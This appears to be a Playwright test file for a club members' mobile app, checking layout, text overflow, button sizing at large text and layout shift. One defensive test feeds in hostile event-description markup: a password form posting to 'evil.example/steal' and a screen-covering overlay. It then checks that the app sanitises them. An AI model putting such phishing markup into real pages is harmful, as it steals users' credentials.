  test('on a wide screen the app stands in a centred phone-width column', async ({ page, club }) => {
    await page.setViewportSize({ width: 1280, height: 800 });
    await memberHome(page, club);
    await expect(currentPage(page).locator('.home-banner img').first()).toBeVisible();
    const column = (await page.locator('#app').boundingBox())!;
    expect(column.width).toBeLessThanOrEqual(480);
    // 640 is the middle of the 1280 px window. A column of 480 px would have to start at 400,
    // since 400 + 240 = 640; less than a pixel of rounding is allowed.
    expect(Math.abs(column.x + column.width / 2 - 640)).toBeLessThan(1);
    const banner = (await currentPage(page).locator('.home-banner').boundingBox())!;
    expect(banner.width).toBeLessThanOrEqual(column.width);
    const logo = (await currentPage(page).locator('.navbar .home-logo img').boundingBox())!;
    expect(Math.abs(logo.x + logo.width / 2 - 640)).toBeLessThan(2);

    // A popup fills the column, not a tablet-sized box of its own.
    await go(page, '/Events/', 'events');
    await currentPage(page).locator('.event-card[data-event-id="101"] .event-title').click();
    await expect(currentPage(page).locator('.event-control-register')).toBeVisible();
    await settled(page);
    await currentPage(page).locator('.event-control-register').click();
    const popup = page.locator('.event-register-popup.modal-in');
    await still(popup);
    // Position and size are compared together, so a popup of the right width that stands beside
    // the column fails as well.
    expect(await popup.boundingBox()).toEqual(column);
  });
});

test.describe('no screen is wider than the phone', () => {
  const LONG_WORD = 'Supercalifragilisticexpialidociously-Extraordinary-Gymkhana';
  const LONG_TEXT = `The ${LONG_WORD} Association of Retired Cricketers and Friends of the Old Fort Precinct`;

  /** Widths that reach past the screen: the document's, and any scroll box of the current page. */
  function overflow(page: Page) {
    return page.evaluate(() => {
      const wide: string[] = [];
      const root = document.documentElement;
      if (root.scrollWidth > window.innerWidth) wide.push(`document ${root.scrollWidth}`);
      const current = document.querySelector('.view-main > .page-current');
      for (const el of current?.querySelectorAll<HTMLElement>('.page-content') ?? []) {
        if (el.scrollWidth > el.clientWidth + 1)
          wide.push(`page-content ${el.scrollWidth}/${el.clientWidth}`);
      }
      return wide;
    });
  }

  for (const width of [390, 320]) {
    test(`at ${width} px, with long names and words, every screen stays within the width`, async ({
      page,
      club,
    }) => {
      test.slow();
      club.db.prepare('UPDATE news SET headline = ?').run(LONG_TEXT);
      club.db.prepare('UPDATE hods SET name = ?, designation = ?').run(LONG_WORD, LONG_TEXT);
      club.db.prepare('UPDATE alliances SET company = ?').run(LONG_TEXT);
      club.db.prepare('UPDATE events SET title = ?, venue = ?').run(LONG_TEXT, LONG_WORD);
      club.db.prepare('UPDATE services SET name = ?').run(LONG_WORD);
      club.db.prepare('UPDATE outlets SET name = ?').run(LONG_TEXT);
      club.db
        .prepare("UPDATE members SET first_name = ?, last_name = ? WHERE member_no = '1001'")
        .run(LONG_WORD, LONG_WORD);
      await page.setViewportSize({ width, height: 844 });
      await memberHome(page, club);
      const found: string[] = [];
      const look = async (name: string) => {
        await loaded(currentPage(page));
        for (const wide of await overflow(page)) found.push(`${name}: ${wide}`);
      };
      for (const [path, name] of SCREENS_BY_PATH) {
        await go(page, path, name);
        await look(name);
      }
      // The details screens, reached from their lists.
      for (const [list, name, row, details] of [
        ['/Events/', 'events', '.event-card .event-title', 'events-details'],
        ['/PastEvents/', 'past-events', '.event-card .event-title', 'past-event-details'],
        ['/News/', 'news', '.ci-news-row', 'news-details'],
        ['/BookingList/', 'bookinglist', '.booking-row', 'bookinglistdetails'],
      ] as const) {
        await go(page, list, name);
        await currentPage(page).locator(row).first().click();
        await expect(currentPage(page)).toHaveAttribute('data-name', details);
        await settled(page);
        await look(details);
      }
      expect(found).toEqual([]);
    });
  }
});

test('hostile markup in an event description renders as formatting, and its link leaves the app', async ({
  page,
  club,
}) => {
  // The description puts together what must not survive, a form with a password field and a
  // paragraph fixed over the screen, and a link that must. The link's class is back, which
  // Framework7 would otherwise take as a request to go back one page.
  club.db
    .prepare('UPDATE events SET details = ? WHERE event_id = 101')
    .run(
      '<p>Black tie.</p><form action="https://evil.example/steal"><input name="p" type="password"><button>Sign in</button></form>' +
        '<a href="https://tickets.example/gala" class="back">Tickets</a><p style="position:fixed;inset:0">Covered</p>',
    );
  await memberHome(page, club);
  await go(page, '/Events/', 'events');
  await currentPage(page).locator('.event-card[data-event-id="101"] .event-title').click();
  const description = currentPage(page).locator('.event-description');
  await expect(description).toContainText('Black tie.');
  // The words stay while the form, its controls and the style attributes are gone, so the text can
  // neither ask for input nor lay itself over the screen.
  await expect(description.locator('form, input, button, [style]')).toHaveCount(0);
  await settled(page);
  await description.locator('a', { hasText: 'Tickets' }).click();
  // The tap is noted in a list of platform calls kept by the page. Until the call to the system
  // browser appears there the lookup gives undefined, so it is polled.
  await expect
    .poll(() =>
      page.evaluate(() => window.platformCalls?.find((call) => call.service === 'systemBrowser')?.args[0]),
    )
    .toBe('https://tickets.example/gala');
  // Had the link's class taken effect, the app would now be back at the events list.
  await expect(currentPage(page)).toHaveAttribute('data-name', 'events-details');
  // The page's own policy is checked as well: with form-action set to 'none' the browser refuses
  // to submit a form even if one did reach the page.
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("form-action 'none'");
});

test.describe('action bars at 320 px with text at 200%', () => {
  /**
   * Doubles the text of the current screen as a phone's largest text setting does (every font size,
   * whatever its unit), then reports each visible button of `selector` that is too small, reaches
   * the screen's edge, lets its label touch or leave its box, or wraps its label past two lines.
   */
  function barFaults(page: Page, selector: string) {
    // The function runs in the page and cannot see the test's variables, so the selector is handed
    // over as an argument.
    return page.evaluate((selector) => {
      const current = document.querySelector<HTMLElement>('.view-main > .page-current')!;
      // The mark stops a second doubling when the same page is looked at again, as happens with
      // the three registration controls; 16 px would otherwise become 32, then 64.
      if (!current.dataset.textDoubled) {
        const all = [current, ...current.querySelectorAll<HTMLElement>('*')];
        // All sizes are read before the first one is changed. A child that inherits 16 px would
        // otherwise be read as 32 after its parent was doubled, and end at 64.
        const sizes = all.map((el) => Number.parseFloat(getComputedStyle(el).fontSize));
        for (const [i, el] of all.entries())
          el.style.setProperty('font-size', `${sizes[i] * 2}px`, 'important');
        current.dataset.textDoubled = 'yes';
      }
      const faults: string[] = [];
      // An element that is not displayed, or that sits in a hidden parent, has no offset parent
      // and is left out.
      const buttons = [...current.querySelectorAll<HTMLElement>(selector)].filter(
        (el) => el.offsetParent !== null,
      );
      // Finding no button is a fault in itself, or a renamed class would let the check pass with
      // nothing measured.
      if (buttons.length === 0) faults.push(`no ${selector}`);
      for (const button of buttons) {
        const name = button.textContent?.replace(/\s+/g, ' ').trim() ?? '';
        const box = button.getBoundingClientRect();
        if (box.height < 44 || box.width < 44) faults.push(`${name}: ${box.width}×${box.height}`);
        // Leaves 4 px free on both sides: on a 320 px screen a button may not reach past 316.
        if (box.left < 4 || box.right > window.innerWidth - 4) faults.push(`${name}: at the screen's edge`);
        // The label is measured by its text and not by the elements around it, since the box of a
        // wrapping element can fit while the letters in it spill out.
        const walker = document.createTreeWalker(button, NodeFilter.SHOW_TEXT);
        const lines: number[] = [];
        for (let node = walker.nextNode(); node; node = walker.nextNode()) {
          if (!node.textContent?.trim()) continue;
          const range = document.createRange();
          range.selectNodeContents(node);
          // A range gives at least one rectangle for each line the text takes, so a label that
          // wraps is measured line by line.
          for (const rect of range.getClientRects()) {
            if (rect.width === 0) continue;
            if (
              rect.left < box.left + 2 ||
              rect.right > box.right - 2 ||
              rect.top < box.top ||
              rect.bottom > box.bottom
            )
              faults.push(`${name}: label leaves its button`);
            const middle = rect.top + rect.height / 2;
            // Pieces of text share a line when their middles lie closer than half the height. With
            // a height of 20, middles at 10 and 18 are one line, 10 and 34 are two. This keeps an
            // icon and a word side by side from counting twice.
            if (!lines.some((line) => Math.abs(line - middle) < rect.height / 2)) lines.push(middle);
          }
        }
        if (lines.length > 2) faults.push(`${name}: ${lines.length} lines`);
      }
      // Several pieces of one label can report the same fault, so repeats are dropped.
      return [...new Set(faults)];
    }, selector);
  }

  /** Whether the bar, grown with its text, stands over the end of the screen's content. */
  function contentUnderBar(page: Page) {
    return page.evaluate(async () => {
      // The room follows the bar's size a frame later.
      await new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done)));
      const current = document.querySelector<HTMLElement>('.view-main > .page-current')!;
      // Only a bar directly inside a page marked as having a toolbar counts; a page without one
      // has nothing for its content to hide under.
      const bar = current.querySelector<HTMLElement>(':scope.page-with-toolbar > .toolbar-bottom');
      const content = current.querySelector<HTMLElement>(':scope > .page-content')!;
      if (!bar || bar.offsetParent === null) return false;
      // The padding at the content's foot must match the bar's height to within a pixel: for a bar
      // of 120 px, 119 is enough and 118 is reported.
      return Number.parseFloat(getComputedStyle(content).paddingBottom) < bar.offsetHeight - 1;
    });
  }

  test('every bar keeps its labels whole, on one or two lines, in targets of 44 px', async ({
    page,
    club,
  }) => {
    test.slow();
    await page.setViewportSize({ width: 320, height: 640 });
    await memberHome(page, club);
    const found: string[] = [];
    // Waits for content and movement, then makes both checks. The order matters: the first check
    // doubles the text, and the second asks whether the content made room for the bar as it grew.
    const look = async (where: string, selector: string) => {
      await loaded(currentPage(page));
      await settled(page);
      for (const fault of await barFaults(page, selector)) found.push(`${where}: ${fault}`);
      if (await contentUnderBar(page)) found.push(`${where}: the content's foot hides under the bar`);
    };
    const open = async (list: string, name: string, row: string, details: string) => {
      await go(page, list, name);
      await currentPage(page).locator(row).first().click();
      await expect(currentPage(page)).toHaveAttribute('data-name', details);
    };

    await open('/Events/', 'events', '.event-card[data-event-id="101"] .event-title', 'events-details');
    await expect(currentPage(page).locator('.event-control-call')).toBeVisible();
    // Each of the registration controls in turn, beside Add to Calendar and Call.
    for (const control of ['register', 'already-registered', 'retry-payment']) {
      // Sets the hidden flags directly to bring up each control in turn, so the layout of all
      // three states is measured on one event without registering or paying.
      await currentPage(page).evaluate((el, control) => {
        for (const other of el.querySelectorAll<HTMLElement>(
          '.event-control:not(.event-control-calendar, .event-control-call)',
        ))
          other.hidden = !other.classList.contains(`event-control-${control}`);
      }, control);
      await look(`event details (${control})`, '.event-actions .event-control');
    }
    await open('/PastEvents/', 'past-events', '.event-card .event-title', 'past-event-details');
    await look('past event', '.past-actions .past-action');
    await go(page, '/ServicesBookings/', 'services-and-bookings');
    await currentPage(page).locator('.service-tile').first().click();
    await settled(page);
    // A service can lead straight to a facility's details or to a list of facilities first; only
    // in the second case is there one more tile to press.
    if ((await currentPage(page).getAttribute('data-name')) === 'facility')
      await currentPage(page).locator('.facility-tile').first().click();
    await expect(currentPage(page)).toHaveAttribute('data-name', 'facility-details');
    await expect(currentPage(page).locator('.facility-book')).toBeVisible();
    await look('facility', '.facility-actions .link, .facility-document');
    await go(page, '/TableBooking/101', 'table-booking');
    // Reveals the booking bar by removing its hidden attribute, so its button can be measured
    // without filling in a booking.
    await currentPage(page)
      .locator('.booking-toolbar')
      .evaluate((bar) => bar.removeAttribute('hidden'));
    await look('table booking', '.booking-book-button');
    await open('/BookingList/', 'bookinglist', '.booking-row', 'bookinglistdetails');
    await look('booking details', '.booking-cancel');
    await go(page, '/GuestsRegistration/', 'guests-registration');
    await look('guest registration', '.guest-form-actions .button');
    await go(page, '/MyProfile/', 'my-profile');
    // An invoice is ticked before the payment button is measured, so the bar is looked at with
    // something chosen to pay.
    await currentPage(page).locator('.invoice-row label.checkbox').first().click();
    await look('my profile', '.pay-now');
    expect(found).toEqual([]);
  });
});

test('pictures and videos coming in move nothing on the screens that show them', async ({ page, club }) => {
  // An init script runs before the page's own scripts, so the running total exists from the first
  // moment and the shifts of the very first screen are counted.
  await page.addInitScript(() => {
    const w = window as unknown as { shifted: number };
    w.shifted = 0;
    // Shifts that the browser marks as following recent input are left out, since content moving
    // in answer to a tap is expected. Buffered delivery adds those that happened before the
    // observer was attached.
    new PerformanceObserver((list) => {
      for (const entry of list.getEntries() as (PerformanceEntry & {
        value: number;
        hadRecentInput: boolean;
      })[])
        if (!entry.hadRecentInput) w.shifted += entry.value;
    }).observe({ type: 'layout-shift', buffered: true });
  });
  const shifted = () => page.evaluate(() => (window as unknown as { shifted: number }).shifted);
  const found: Record<string, number> = {};
  // Takes one screen's share of the total: wait until its data and pictures are in, read the sum,
  // then set it back to 0. The app changes screens within one document, so without the reset each
  // figure would include the earlier screens.
  const measure = async (name: string) => {
    await loaded(currentPage(page));
    await requestsSettled(page);
    await expect(currentPage(page).locator('img:visible').first()).toBeVisible();
    // The pictures in view have come in (those further down wait for a scroll that never comes).
    await page.evaluate(() =>
      Promise.all(
        [...document.querySelectorAll<HTMLImageElement>('.view-main > .page-current img')]
          .filter((img) => img.offsetParent !== null && img.getBoundingClientRect().top < window.innerHeight)
          .map((img) => img.decode().catch(() => {})),
      ),
    );
    // Layout shifts are reported a little after they happen; the pause leaves time for the last
    // ones to reach the observer.
    await page.waitForTimeout(300);
    found[name] = await shifted();
    await page.evaluate(() => {
      (window as unknown as { shifted: number }).shifted = 0;
    });
  };
  await memberHome(page, club);
  await measure('home');
  for (const [path, name, row, details] of [
    ['/Events/', 'events', '.event-card[data-event-id="101"] .event-title', 'events-details'],
    ['/ServicesBookings/', 'services-and-bookings', '', ''],
    ['/News/', 'news', '.ci-news-row', 'news-details'],
  ]) {
    await go(page, path, name);
    await measure(name);
    // An empty row means there is no details page to open from this list, and the round ends with
    // the list itself.
    if (!row) continue;
    await currentPage(page).locator(row).first().click();
    await expect(currentPage(page)).toHaveAttribute('data-name', details);
    await settled(page);
    await measure(details);
  }
  // Up to 0.02 is let pass: a screen at 0.015 is accepted, one at 0.03 stays in the list, and the
  // failure then shows its name with its figure.
  expect(Object.entries(found).filter(([, value]) => value > 0.02)).toEqual([]);
});
